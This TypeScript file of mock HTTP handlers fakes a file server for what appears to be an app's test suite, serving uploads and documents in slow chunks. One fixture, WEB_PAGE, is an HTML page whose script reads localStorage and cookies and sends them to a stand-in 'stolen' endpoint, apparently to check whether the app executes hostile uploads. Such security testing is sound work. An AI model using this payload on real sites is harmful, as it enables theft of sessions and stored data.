/**
 * Files the fake hands out links to, served from the database: pictures under "uploads/" of the
 * API, documents on the files origin (a reserved domain that only the fake answers).
 */
import { HttpResponse } from 'msw';
import { FILES_ORIGIN, catalogue } from '../catalogue';
import { db, type StoredFile } from '../db';
import { route } from '../http';
import { notFound } from '../responses';

/** Bodies go out in pieces of this size, as a slow link delivers them. */
const CHUNK_BYTES = 16 * 1024;

function chunked(bytes: Uint8Array): ReadableStream<Uint8Array> {
  let offset = 0;
  return new ReadableStream({
    async pull(controller) {
      if (offset >= bytes.byteLength) {
        controller.close();
        return;
      }
      // A pause between pieces, so the receiving side sees its progress.
      if (offset > 0) await new Promise((resolve) => setTimeout(resolve, 15));
      controller.enqueue(bytes.slice(offset, offset + CHUNK_BYTES));
      offset += CHUNK_BYTES;
    },
  });
}

function fileResponse(file: StoredFile, headers: Record<string, string> = {}, withLength = true): Response {
  const length: Record<string, string> = withLength
    ? { 'Content-Length': String(file.bytes.byteLength) }
    : {};
  return new HttpResponse(chunked(file.bytes), {
    headers: { 'Content-Type': file.type, ...length, ...headers },
  });
}

/** Documents may be fetched from the app's own origin. */
const CROSS_ORIGIN = { 'Access-Control-Allow-Origin': '*' };

/**
 * A lesson document that is a web page, as a hostile upload would be: its address ends in
 * ".html", it is served as text/html, and its script sends whatever the page's storage holds to
 * `STOLEN_DOCUMENT_DATA`. A lesson points to it through a fault that changes the document's
 * address in an answer.
 */
export const WEB_PAGE_DOCUMENT = `${FILES_ORIGIN}pages/lesson.html`;
/** Where that page's script sends what it read; any request here means it ran. */
export const STOLEN_DOCUMENT_DATA = `${FILES_ORIGIN}pages/stolen`;

const WEB_PAGE = new TextEncoder().encode(
  '<!doctype html><html lang="ar"><head><meta charset="utf-8"><title>ملخص الدرس</title></head>' +
    '<body><h1>ملخص الدرس</h1><script>' +
    `fetch(${JSON.stringify(STOLEN_DOCUMENT_DATA)} + '?' + new URLSearchParams(` +
    'Object.entries(localStorage).concat([["cookie", document.cookie]])), { mode: "no-cors" });' +
    '</script></body></html>',
);

export const fileHandlers = [
  route('GET', 'uploads/:id', (ctx) => {
    const file = db.files.get(ctx.params.id);
    if (!file) return notFound('File not found');
    return fileResponse(file);
  }),

  route('GET', `${FILES_ORIGIN}documents/:id/:name`, (ctx) => {
    const file = db.files.get(ctx.params.id);
    if (!file || file.name !== decodeURIComponent(ctx.params.name)) {
      return new HttpResponse('Not found', {
        status: 404,
        headers: { 'Content-Type': 'text/plain', ...CROSS_ORIGIN },
      });
    }
    return fileResponse(file, CROSS_ORIGIN);
  }),

  // The seeded documents by name; "?length=none" answers without a Content-Length.
  route('GET', `${FILES_ORIGIN}samples/:name`, (ctx) => {
    const id = catalogue.documents[decodeURIComponent(ctx.params.name)];
    const file = id === undefined ? undefined : db.files.get(id);
    if (!file) {
      return new HttpResponse('Not found', {
        status: 404,
        headers: { 'Content-Type': 'text/plain', ...CROSS_ORIGIN },
      });
    }
    return fileResponse(file, CROSS_ORIGIN, ctx.query.length !== 'none');
  }),

  route('GET', WEB_PAGE_DOCUMENT, () => {
    return new HttpResponse(WEB_PAGE, {
      headers: { 'Content-Type': 'text/html; charset=utf-8', ...CROSS_ORIGIN },
    });
  }),

  route(
    'ALL',
    `${FILES_ORIGIN}*`,
    () => new HttpResponse('Not found', { status: 404, headers: CROSS_ORIGIN }),
  ),
];
